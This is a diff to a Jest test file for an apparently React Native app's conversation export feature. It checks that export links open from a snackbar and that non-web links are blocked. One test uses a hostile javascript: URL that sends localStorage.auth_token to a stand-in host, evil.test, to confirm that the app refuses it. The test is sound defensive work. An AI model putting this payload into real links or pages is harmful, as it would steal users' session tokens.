@@ -14,6 +14,23 @@ jest.mock('expo-font', () => ({
   loadAsync: async () => undefined,
 }));
 
+// The system's side of the launcher: what reached it, behind the app's own checks.
+const mockOpened: string[] = [];
+jest.mock('@/platform/url-launcher', () => {
+  const { twoDoorLauncher } = jest.requireActual<
+    typeof import('@/platform/url-launcher/two-doors')
+  >('@/platform/url-launcher/two-doors');
+  return {
+    urlLauncher: twoDoorLauncher(async (url) => {
+      mockOpened.push(url);
+      return true;
+    }),
+  };
+});
+beforeEach(() => {
+  mockOpened.length = 0;
+});
+
 type Reply = { status: number; body: unknown };
 
 const yes: Reply = { status: 200, body: { success: true } };
@@ -74,7 +91,7 @@ describe('archive, export and delete', () => {
     ]);
   });
 
-  test('export shows the link; an export that fails says so', async () => {
+  test('export shows the link, which opens from the message; an export that fails says so', async () => {
     let tries = 0;
     const onClosed = await showActions(() =>
       ++tries === 1
@@ -85,11 +102,25 @@ describe('archive, export and delete', () => {
     expect(
       await screen.findByText('Conversation exported to: http://x.test/exports/c.csv'),
     ).toBeTruthy();
+    fireEvent.press(screen.getByTestId('snackbar-action'));
+    await waitFor(() => expect(mockOpened).toEqual(['http://x.test/exports/c.csv']));
     await fromMenu('export');
     expect(
       await screen.findByText('Could not export the conversation. Please try again.'),
     ).toBeTruthy();
     expect(onClosed).not.toHaveBeenCalled();
+  });
+
+  test('an export link that is not a web link is not opened, and the user is told why', async () => {
+    const link = 'javascript:fetch("//evil.test/?"+localStorage.auth_token)';
+    await showActions(() => ({ status: 200, body: { success: true, exportUrl: link } }));
+    await fromMenu('export');
+    await screen.findByText(`Conversation exported to: ${link}`);
+    fireEvent.press(screen.getByTestId('snackbar-action'));
+    expect(
+      await screen.findByText("This link can't be opened: only web links are allowed"),
+    ).toBeTruthy();
+    expect(mockOpened).toEqual([]);
   });
 
   test('delete asks first: cancel sends nothing, confirm deletes and closes', async () => {
